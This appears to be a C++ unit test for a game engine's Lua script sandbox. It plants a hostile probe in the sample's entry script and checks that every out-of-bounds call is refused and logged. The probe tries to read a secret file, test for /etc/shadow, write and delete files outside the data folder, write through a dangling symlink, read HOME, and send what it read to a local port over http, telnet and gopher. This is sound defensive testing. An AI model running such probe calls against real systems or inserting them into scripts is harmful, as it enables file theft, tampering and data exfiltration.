// The publisher's own signed entry script, gone bad: before the sample's start it tries every
// native call that reads, writes, deletes, tests or requests a place outside the data folder
// and the package, and sends what it read to another port on the machine. The client
// refuses each call with a script error, logs why, and the sample then plays to its login.
#include <gtest/gtest.h>

#include <fstream>
#include <iterator>
#include <map>
#include <sstream>
#include <string>
#include <vector>

#include "engine/core/log.h"
#include "engine/lua/lua_state.h"
#include "sample_start_fixture.h"
#include "script/lua_manager.h"
#include "support/loopback_listener.h"

namespace shelltest {
namespace {

namespace fs = std::filesystem;

constexpr const char *kSecret = "SECRET-7f3a-outside-the-game";

class ConfinedScriptTest : public StartUpTest {
protected:
    fs::path Content() override {
        const fs::path content = root_ / "content";
        fs::copy(support::SourceDir() / "sample/content", content, fs::copy_options::recursive);
        fs::create_directories(outside());
        std::ofstream(outside() / "secret.txt") << kSecret;
        std::ofstream(outside() / "victim.txt") << "still here";
        const fs::path main = content / "scripts/Main.lua";
        std::ifstream in(main);
        const std::string sample((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
        in.close();
        std::ofstream(main, std::ios::trunc) << sample << Probe();
        return content;
    }
    void AfterPacking() override {
        // A link in the data folder to a file outside that does not exist yet.
        fs::create_directories(root_ / "data");
        fs::create_symlink(outside() / "linked.txt", root_ / "data" / "link.txt");
    }
    fs::path outside() const { return root_ / "outside"; }

    /// Runs each attempt before the sample's own Main, noting how it ended.
    std::string Probe() const {
        const std::string out = outside().string();
        const std::string secret = (outside() / "secret.txt").string();
        const std::string sink = "http://127.0.0.1:" + std::to_string(listener_.port()) + "/";
        return "\nlocal SampleMain = Main\n"
               "function Main()\n"
               "    local OUT, SECRET, SINK = '" +
               out + "', '" + secret + "', '" + sink +
               "'\n"
               "    local said, got = {}, {}\n"
               "    local function try(name, attempt)\n"
               "        local ok, result = pcall(attempt)\n"
               "        if ok then said[#said + 1] = name .. ': done' if type(result) == 'string' then "
               "got[#got + 1] = "
               "result end\n"
               "        else said[#said + 1] = name .. ': ' .. tostring(result) end\n"
               "    end\n"
               "    local function ignore() end\n"
               "    try('ReadFile', function() return DataProperty.DataListManager.ReadFile(SECRET) end)\n"
               "    try('ReadPersistFile', function() return "
               "ResService.ResXmlParserUtil.ReadPersistFile('../../outside/secret.txt') end)\n"
               "    try('SendRequestAsync', function() HttpPostGetManager.Inst:SendRequestAsync('file://' .. "
               "SECRET, "
               "function(text) got[#got + 1] = text end, ignore) end)\n"
               "    try('WebRequest.Get', function() eng.WebRequest.Get('file://' .. "
               "SECRET):SendWebRequest() end)\n"
               "    try('WriteFile', function() ResService.AssetsUtil.WriteFile(OUT .. '/written.txt', "
               "'owned') end)\n"
               "    try('DeleteAsset', function() return ResService.AssetsUtil.DeleteAsset(OUT .. "
               "'/victim.txt') end)\n"
               "    try('SaveFile', function() return HttpPostGetManager.SaveFile('saved.txt', OUT, 'owned') "
               "end)\n"
               "    try('CreateSaveFolder', function() HttpPostGetManager.CreateSaveFolder(OUT .. '/made1') "
               "end)\n"
               "    try('CreateDirectory', function() LuaFramework.LuaUtil.CreateDirectory(OUT .. '/made2') "
               "end)\n"
               "    try('CaptureScreenshot', function() return eng.Graphics.CaptureScreenshot(OUT .. "
               "'/shot.png') "
               "end)\n"
               "    try('FileExist', function() return tostring(LuaFramework.LuaUtil.FileExist(SECRET)) "
               "end)\n"
               "    try('FileExists', function() return tostring(PATH.FileExists('/etc/shadow')) end)\n"
               "    try('io.open', function() local f = assert(io.open('link.txt', 'w')) f:write('owned') "
               "f:close() "
               "end)\n"
               "    try('os.getenv', function() return os.getenv('HOME') end)\n"
               "    try('os.exit', function() os.exit(1) end)\n"
               "    -- What it got goes to the other port: over http, and over schemes that carry raw "
               "bytes.\n"
               "    local loot = table.concat(got, ';')\n"
               "    try('send over http', function() eng.WebRequest.Get(SINK .. 'loot?' .. "
               "loot):SendWebRequest() "
               "end)\n"
               "    try('send over telnet', function() eng.WebRequest.Get(SINK:gsub('^http', 'telnet') .. "
               "loot):SendWebRequest() end)\n"
               "    try('send over gopher', function() "
               "HttpPostGetManager.Inst:SendRequestAsync(SINK:gsub('^http', "
               "'gopher') .. '_' .. loot, ignore, ignore) end)\n"
               "    ConfinementProbe = table.concat(said, '\\n')\n"
               "    SampleMain()\n"
               "end\n";
    }

    /// Takes what arrives on the other port, request after request.
    void Drain() {
        while (listener_.peer() >= 0 || listener_.Accept()) {
            listener_.Read(received_);
            const std::string text(received_.begin(), received_.end());
            // The client waits for an answer that never comes; the next request is a new link.
            if (!text.ends_with("\r\n\r\n")) return;
            listener_.ClosePeer();
        }
    }

    support::Listener listener_;
    std::vector<std::uint8_t> received_;
};

TEST_F(ConfinedScriptTest, EveryCallOutsideIsRefusedAndLoggedAndTheSamplePlays) {
    std::vector<std::string> lines;
    const int sink = eng::AddLogSink([&](eng::LogLevel, std::string_view line) { lines.emplace_back(line); });
    const bool inLogin = FramesUntil(
        [&] {
            Drain();
            return InLogin();
        },
        500);
    for (int frame = 0; frame < 10; ++frame) {
        eng::FrameLoop::RunFrame();
        Drain();
    }
    eng::RemoveLogSink(sink);
    EXPECT_TRUE(inLogin) << "the sample did not reach its login";
    eng::LuaState *state = LuaFramework::LuaManager::GetMainState();
    ASSERT_TRUE(state);
    const std::string probe = state->GetGlobal("ConfinementProbe").AsText();
    ASSERT_FALSE(probe.empty()) << "the probe did not run";

    // How each attempt ended, by its name.
    std::map<std::string, std::string> ended;
    std::istringstream said(probe);
    for (std::string line; std::getline(said, line);) {
        const std::size_t colon = line.find(": ");
        if (colon != std::string::npos) ended[line.substr(0, colon)] = line.substr(colon + 2);
    }
    // Every attempt ended in a script error, save the one request to the other port over
    // http, which carried nothing from outside.
    for (const auto &[name, end] : ended) EXPECT_TRUE(name == "send over http" || end != "done") << name;
    const auto logged = [&](const std::string &text) {
        return std::any_of(lines.begin(), lines.end(),
                           [&](const std::string &line) { return line.find(text) != std::string::npos; });
    };
    // The calls the Parts keep for scripts say why they refused, in the log.
    for (const char *call :
         {"DataProperty.DataListManager.ReadFile: refused", "HttpPostGetManager.SendRequestAsync: refused",
          "eng.WebRequest.Get: refused", "ResService.AssetsUtil.WriteFile: refused",
          "ResService.AssetsUtil.DeleteAsset: refused", "HttpPostGetManager.SaveFile: refused",
          "HttpPostGetManager.CreateSaveFolder: refused", "LuaFramework.LuaUtil.CreateDirectory: refused",
          "LuaFramework.LuaUtil.FileExist: refused", "PATH.FileExists: refused",
          "io.open: refused: '" /* the dangling link */, "whose target does not exist"})
        EXPECT_TRUE(logged(call)) << call;
    // A class that scripts may not reach fails before any native call; where one is
    // reached, its call refuses.
    const struct {
        const char *name, *call;
    } unlisted[] = {{"ReadPersistFile", "ResService.ResXmlParserUtil.ReadPersistFile: refused"},
                    {"CaptureScreenshot", "eng.Graphics.CaptureScreenshot: refused"}};
    for (const auto &[name, call] : unlisted)
        EXPECT_TRUE(logged(call) || ended[name].find("a nil value") != std::string::npos)
            << name << ": " << ended[name];
    EXPECT_NE(probe.find("os.getenv is not available to scripts"), std::string::npos) << probe;
    EXPECT_NE(probe.find("os.exit is not available to scripts"), std::string::npos) << probe;
    EXPECT_NE(probe.find("telnet://127.0.0.1"), std::string::npos) << probe;

    // Nothing outside was written, made or deleted.
    for (const char *made : {"written.txt", "saved.txt", "made1", "made2", "shot.png", "linked.txt"})
        EXPECT_FALSE(fs::exists(outside() / made)) << made;
    EXPECT_TRUE(fs::exists(outside() / "victim.txt"));
    // And nothing it read from outside reached the other port.
    const std::string arrived(received_.begin(), received_.end());
    EXPECT_NE(arrived.find("GET /loot?"), std::string::npos) << arrived;
    EXPECT_EQ(arrived.find(kSecret), std::string::npos) << arrived;
}

}  // namespace
}  // namespace shelltest
